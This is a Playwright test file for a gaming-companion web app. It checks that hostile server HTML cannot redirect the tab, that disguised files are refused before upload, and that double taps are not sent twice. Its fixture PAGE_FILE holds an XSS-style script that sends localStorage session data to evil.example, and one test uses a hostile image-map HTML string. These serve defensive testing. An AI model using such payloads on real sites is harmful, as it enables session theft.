// Server HTML, picked files and double taps: a picture map in a server text cannot take the tab away,
// a page or an archive never goes up as a picture or a video (and the stand-in serves no upload as a
// page), and a second tap during a slow reply sends nothing twice.
import type { Locator, Page } from '@playwright/test'
import { test, expect, openApp, signedIn, waitForRequest, expectToast, watchAsked, routeOf, pickPicture, settle, PNG, PORT, PLAYER_TOKEN } from './helpers'

const LOGIN = 'subPackages/user/login'
const PARSE = 'subPackages/user/parse'
const PICTURE_REFUSED = '只能上传JPG、PNG、GIF、WebP格式的图片'
const PAGE_FILE = { name: 'steal.html', mimeType: 'text/html', buffer: Buffer.from('<script>fetch("//evil.example/?" + localStorage.lifeData)</script>') }

/** Taps `target`, which opens the file chooser, and answers it with `file`. */
async function pickFile(page: Page, target: Locator, file: typeof PAGE_FILE): Promise<void> {
  const chooser = page.waitForEvent('filechooser')
  await target.click()
  await (await chooser).setFiles(file)
}

test('a picture map in a server text cannot take the tab away from the app', async ({ page, context, standIn }) => {
  const target = `http://127.0.0.1:${PORT}/fixtures/elsewhere`
  const hostile =
    `<p>协议正文</p><img src="http://127.0.0.1:${PORT}/fixtures/banner-1.png" usemap="#m" width="300" height="150" alt="活动">` +
    `<map name="m"><area shape="default" href="${target}"></map>`
  await standIn.force('/system/basic/text', { code: 1, data: { member_agreement: hostile }, times: 5 })
  await openApp(page, { path: LOGIN })
  await routeOf(page, LOGIN).getByText('《用户协议》').click()
  const text = routeOf(page, PARSE)
  await expect(text.getByText('协议正文')).toBeVisible()
  expect(await text.locator('map, area, [usemap]').count()).toBe(0)

  let opened = false
  context.on('page', () => (opened = true))
  await text.locator('img').click()
  await settle(page)
  await expect(page).toHaveURL(new RegExp(`#/${PARSE}\\?`))
  await expect(text.getByText('协议正文')).toBeVisible()
  expect(opened).toBe(false)
})

test.describe('picked files', () => {
  test('a web page picked as a chat picture is refused before any upload', async ({ page, standIn }) => {
    await openApp(page, { lifeData: signedIn(), path: 'subPackages/my/chat/room?to_id=3&to_identity=player' })
    const room = routeOf(page, 'subPackages/my/chat/room')
    await expect(room.getByText('第7条消息')).toBeVisible()
    const bar = room.locator('.chat-input-bar')
    await bar.locator('.chat-input-bar__plus').click()
    const asked = watchAsked(page)
    await pickFile(page, bar.locator('.chat-input-bar__photo img'), PAGE_FILE)
    await expectToast(page, PICTURE_REFUSED)
    expect(asked).not.toContain('/system/basic/uploadImage')
    expect(await standIn.log('/system/basic/uploadImage')).toHaveLength(0)
    expect(await standIn.log('/member/message/send_message')).toHaveLength(0)
  })

  test('an archive picked as a trend video is refused before any upload', async ({ page, standIn }) => {
    await openApp(page, { lifeData: signedIn(), path: 'subPackages/trends/add?type=video' })
    const add = routeOf(page, 'subPackages/trends/add')
    await pickFile(page, add.locator('.my-up-video .up-grid-add'), { name: 'clip.zip', mimeType: 'application/zip', buffer: Buffer.from('PK\x03\x04archive', 'latin1') })
    await expectToast(page, '只能上传视频文件')
    await expect(add.locator('.my-up-video .van-uploader__preview')).toHaveCount(0)
    expect(await standIn.log('/system/basic/uploadFile')).toHaveLength(0)
  })

  test('the stand-in takes a picture by its content and serves it as a picture, never as a page', async ({ request }) => {
    const upload = (file: { name: string; mimeType: string; buffer: Buffer }) =>
      request.post('/system/basic/uploadImage', { multipart: { img: file }, headers: { Authorization: 'Bearer tk-member-1' } })
    const disguised = (await (await upload({ ...PAGE_FILE, name: 'steal.png', mimeType: 'image/png' })).json()) as { code: number; msg: string; path?: string }
    expect(disguised).toMatchObject({ code: 0, msg: '文件类型不支持' })
    expect(disguised.path).toBeUndefined()

    const real = (await (await upload({ name: 'a.html', mimeType: 'text/html', buffer: PNG })).json()) as { code: number; path: string }
    expect(real.code).toBe(1)
    const back = await request.get(real.path)
    expect(back.headers()['content-type']).toBe('image/png')
    expect(back.headers()['x-content-type-options']).toBe('nosniff')
  })
})

interface SendingRoad {
  name: string
  path: string
  token?: string
  /** A text the page shows once loaded. */
  shows: string
  /** Fills the form up to the sending tap. */
  fill: (screen: Locator, page: Page) => Promise<void>
  /** The sending tap. */
  tap: (screen: Locator, page: Page) => Promise<void>
  request: string
}

const SENDING: SendingRoad[] = [
  {
    name: 'publishing a trend',
    path: 'subPackages/trends/add?type=img',
    shows: '提交',
    fill: (screen) => screen.locator('textarea').fill('周末一起开黑'),
    tap: (screen) => screen.locator('.trends-add__submit').click(),
    request: '/member/trends/create_trends',
  },
  {
    name: 'a refund request',
    path: 'subPackages/my/after?type=lease&order_no=L20260101030003',
    shows: '退款原因',
    fill: async (screen, page) => {
      await pickPicture(page, screen.locator('.after__grid .up-grid-add'))
      await expect(screen.locator('.after__grid .van-uploader__mask')).toHaveCount(0)
      await screen.locator('.after__reason').click()
      await page.locator('.van-action-sheet__item', { hasText: '账号无法登录' }).click()
      await screen.locator('textarea').fill('登录时提示密码错误')
    },
    tap: (screen) => screen.getByText('提交', { exact: true }).click(),
    request: '/member/my/lease_order_refund',
  },
  {
    name: 'a player application',
    path: 'subPackages/my/applyPlayWith',
    shows: '上传身份证正反面',
    fill: async (screen, page) => {
      for (const side of ['front', 'back']) {
        await pickPicture(page, screen.locator(`[data-side="${side}"]`))
        await expect(screen.locator(`[data-side="${side}"] .apply__picture`)).toHaveAttribute('src', /^blob:/)
      }
      await screen.locator('input[name="sex_name"]').click()
      await page.locator('.van-popup--bottom:visible .van-picker__confirm').click()
      await screen.locator('input[name="city_name"]').click()
      await page.locator('.my-select-city .van-picker__confirm').click()
      await expect(screen.locator('input[name="city_name"]')).not.toHaveValue('')
      await screen.locator('input[name="realname"]').fill('李四')
      await screen.locator('input[name="card_no"]').fill('11010119900307123X')
    },
    tap: (screen) => screen.getByRole('button', { name: '提交' }).click(),
    request: '/member/my/player_apply',
  },
  {
    name: 'the payout account form',
    path: 'subPackages/my/bindAccount',
    shows: '绑定账户',
    fill: async (screen) => {
      await screen.getByText('银行卡绑定', { exact: true }).click()
      for (const [name, value] of [
        ['name', '小岚'],
        ['bank_name', '招商银行'],
        ['bank_address', '深圳分行'],
        ['card_no', '6225880123456789'],
      ])
        await screen.locator(`input[name="${name}"]`).fill(value)
    },
    tap: (screen) => screen.getByRole('button', { name: '确认并提交' }).click(),
    request: '/member/wallet/bind_bank',
  },
  {
    name: 'the service editor',
    path: 'play_with/subPackages/my/editService?id=1',
    token: PLAYER_TOKEN,
    shows: '陪玩类目:王者荣耀',
    fill: (screen) => screen.locator('input[placeholder="请输入服务价格"]').fill('22'),
    tap: (_screen, page) => page.locator('.bottom-bar:visible .bottom-bar__btn', { hasText: '确认' }).click(),
    request: '/player/game/game_edit',
  },
  {
    name: 'feedback',
    path: 'subPackages/my/feedback',
    shows: '(0/9)',
    fill: (screen) => screen.locator('textarea[name="content"]').fill('希望增加夜间模式'),
    tap: (screen) => screen.getByRole('button', { name: '提交' }).click(),
    request: '/member/set/feedback',
  },
  {
    name: 'following a player',
    path: 'subPackages/index/sortIdList/sortIdDetail?player_id=2',
    shows: '技能橱窗(共3个)',
    fill: async () => {},
    tap: (screen) => screen.locator('.person__follow').click(),
    request: '/member/index/follow',
  },
]

test.describe('a second tap during a slow reply sends nothing twice', () => {
  for (const road of SENDING) {
    test(road.name, async ({ page, standIn }) => {
      // The page clock is moved past the tap throttle between the taps, with no wait of its own.
      await page.clock.install()
      await openApp(page, { lifeData: signedIn(road.token), path: road.path })
      const screen = routeOf(page, road.path.split('?')[0])
      await expect(screen.getByText(road.shows, { exact: false }).first()).toBeVisible()
      await road.fill(screen, page)

      await standIn.force(road.request, { code: 1, msg: '提交成功', delay: 1500, times: 2 })
      const answered = page.waitForResponse((r) => new URL(r.url()).pathname === road.request)
      await road.tap(screen, page)
      await waitForRequest(standIn, road.request)
      await page.clock.fastForward(600)
      await road.tap(screen, page)
      await answered
      expect(await standIn.log(road.request)).toHaveLength(1)
    })
  }
})
